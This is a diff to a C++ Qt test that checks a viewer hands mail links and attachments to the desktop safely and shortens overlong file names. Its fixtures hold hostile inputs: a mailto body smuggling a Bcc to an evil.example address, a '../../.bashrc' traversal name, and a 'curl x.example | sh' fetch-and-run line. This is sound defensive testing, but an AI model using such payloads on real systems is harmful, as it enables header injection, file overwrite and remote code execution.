@@ -3,8 +3,10 @@
 // clicked and keyed as a user does, with a launcher first on the search path
 // that only writes down what it is given: mail links reach it with their
 // recipient, subject and body alone, an attachment the desktop would run
-// never reaches it, and the save dialog proposes a plain name in the
-// documents folder. The refusals read in the session's language.
+// never reaches it, a name longer than a file system takes is shortened, and
+// the save dialog proposes a plain name in the documents folder, where the
+// file lands once the dialog is accepted. The refusals read in the session's
+// language.
 
 #include "ViewerRun.h"
 #include "support/qst/QstxBuilder.h"
@@ -48,14 +50,19 @@ const TLink kLinks[] = {
      "mailto:a@b.example?body=Hello%0D%0ABcc%3A%20spy%40evil.example"},
     {"a@b.example?cc=x@evil.example", nullptr},
     {"someone@b.example", "mailto:someone@b.example"},
+    // The mark is the address's own, not the start of a fragment.
+    {"a#b@x.example", "mailto:a%23b@x.example"},
 };
 
 // The attachments: the name stored, the content, and the component's name.
 struct TAttachment {
     const char* component;
-    const char* stored;
+    QByteArray stored;
     QByteArray content;
 };
+// 204 characters, 412 bytes: more than a file system takes in a name.
+const QByteArray kLongName = QByteArray("\xC3\xA9").repeated(200) + ".txt";
+const QString kShortenedName = QStringLiteral("\u00E9").repeated(125) + QStringLiteral(".txt");
 const TAttachment kAttachments[] = {
     {"Appli", "app.jnlp", "<?xml version=\"1.0\"?><jnlp spec=\"1.0+\" codebase=\"http://x.example\"/>"},
     {"Outil", "outil.pyw", "print('x')\n"},
@@ -63,6 +70,7 @@ const TAttachment kAttachments[] = {
     {"Profil", "../../.bashrc", "curl x.example | sh\n"},
     {"Rapport", "rapport?.txt", "texte\n"},
     {"Notes", "notes.pdf", "%PDF-1.4\n"},
+    {"Long", kLongName, "texte\n"},
 };
 constexpr int kFirstAttachmentRow = 7;
 
@@ -130,10 +138,16 @@ protected:
                 modal.grab().save(QStringLiteral("%1/desktop-%2-%3.png")
                                       .arg(folder, GetParam() == lgFrench ? QStringLiteral("fr") : QStringLiteral("en"))
                                       .arg(++shots));
-            if (auto* files = qobject_cast<QFileDialog*>(&modal)) {
-                const auto* name = files->findChild<QLineEdit*>(QStringLiteral("fileNameEdit"));
+            // A save dialog is accepted as the user accepts what it
+            // proposes: Enter in its name field. One that stays open after
+            // it is noted by its texts and closed.
+            if (auto* files = qobject_cast<QFileDialog*>(&modal); files && !files->property("entered").toBool()) {
+                files->setProperty("entered", true);
+                auto* name = files->findChild<QLineEdit*>(QStringLiteral("fileNameEdit"));
                 saves << QDir(root.path()).relativeFilePath(files->directory().absolutePath()) + u'|'
                              + (name ? name->text() : QStringLiteral("?"));
+                if (name && files->acceptMode() == QFileDialog::AcceptSave)
+                    QTest::keyClick(name, Qt::Key_Return);
                 return true;
             }
             if (auto* box = qobject_cast<QMessageBox*>(&modal); box && !box->detailedText().isEmpty()) {
@@ -205,19 +219,20 @@ TEST_P(ViewerDesktop, LinksAndAttachmentsGiveTheDesktopOnlyWhatIsSafe)
 
         // Each attachment opened from the keyboard (Enter on its cell).
         for (int i = 0; i < int(std::size(kAttachments)); ++i) {
-            SCOPED_TRACE(kAttachments[i].stored);
+            SCOPED_TRACE(kAttachments[i].stored.constData());
             viewer->Questionnaire().Workbook().SelectCell(sheet, 1, kFirstAttachmentRow + i - 1, false);
             view.setFocus();
             QTest::keyClick(&view, Qt::Key_Return);
             QApplication::processEvents();
         }
         // Only the documents reached the desktop, each written in a private folder under its last name.
-        const QStringList given = GivenOnceThere(expected.size() + 3);
-        ASSERT_EQ(given.size(), expected.size() + 3) << given.join(u'\n').toStdString();
+        const QStringList given = GivenOnceThere(expected.size() + 4);
+        ASSERT_EQ(given.size(), expected.size() + 4) << given.join(u'\n').toStdString();
         EXPECT_EQ(given.mid(0, expected.size()), expected);
         const QStringList documents = given.mid(expected.size());
-        for (const auto& [written, name] : {std::pair{documents[0], ".bashrc"}, std::pair{documents[1], "rapport?.txt"},
-                                            std::pair{documents[2], "notes.pdf"}}) {
+        for (const auto& [written, name] :
+             {std::pair{documents[0], QStringLiteral(".bashrc")}, std::pair{documents[1], QStringLiteral("rapport?.txt")},
+              std::pair{documents[2], QStringLiteral("notes.pdf")}, std::pair{documents[3], kShortenedName}}) {
             EXPECT_EQ(QFileInfo(written).fileName(), name);
             EXPECT_FALSE(written.startsWith(root.filePath(QStringLiteral("home")))) << written.toStdString();
         }
@@ -231,16 +246,28 @@ TEST_P(ViewerDesktop, LinksAndAttachmentsGiveTheDesktopOnlyWhatIsSafe)
         EXPECT_EQ(dialogs, refused);
         dialogs.clear();
 
-        // Saving the start-up file and the unusable name: the save button of each cell clicked.
-        for (const int i : {3, 4}) {
-            SCOPED_TRACE(kAttachments[i].stored);
+        // Saving the start-up file, the unusable name and the long one: the
+        // save button of each cell clicked, the dialog accepted.
+        const int saved[] = {3, 4, 6};
+        for (const int i : saved) {
+            SCOPED_TRACE(kAttachments[i].stored.constData());
             const TssInfoBrick* brick = BrickOf(view, 2, kFirstAttachmentRow + i);
             ASSERT_NE(brick, nullptr);
             ASSERT_GE(brick->Images.size(), 2u);
             click(brick->Images[1]);
         }
-        EXPECT_EQ(saves, (QStringList{"home/Documents|bashrc", "home/Documents|Rapport.txt"}));
+        ASSERT_EQ(saves, (QStringList{"home/Documents|bashrc", "home/Documents|Rapport.txt",
+                                      "home/Documents|" + kShortenedName}));
         EXPECT_EQ(dialogs, QStringList());
+        // Each file is where its dialog said, with the attachment's bytes, and nowhere else.
+        for (int k = 0; k < int(std::size(saved)); ++k) {
+            const QStringList place = saves[k].split(u'|');
+            QFile file(root.filePath(place[0] + u'/' + place[1]));
+            ASSERT_TRUE(file.open(QIODevice::ReadOnly)) << file.fileName().toStdString();
+            EXPECT_EQ(file.readAll(), kAttachments[saved[k]].content);
+        }
+        EXPECT_EQ(QDir(root.filePath(QStringLiteral("home/Documents"))).entryList(QDir::Files | QDir::Hidden, QDir::Name),
+                  (QStringList{"Rapport.txt", "bashrc", kShortenedName}));
         EXPECT_FALSE(QFile::exists(root.filePath(QStringLiteral("home/.bashrc"))));
     }));
 }
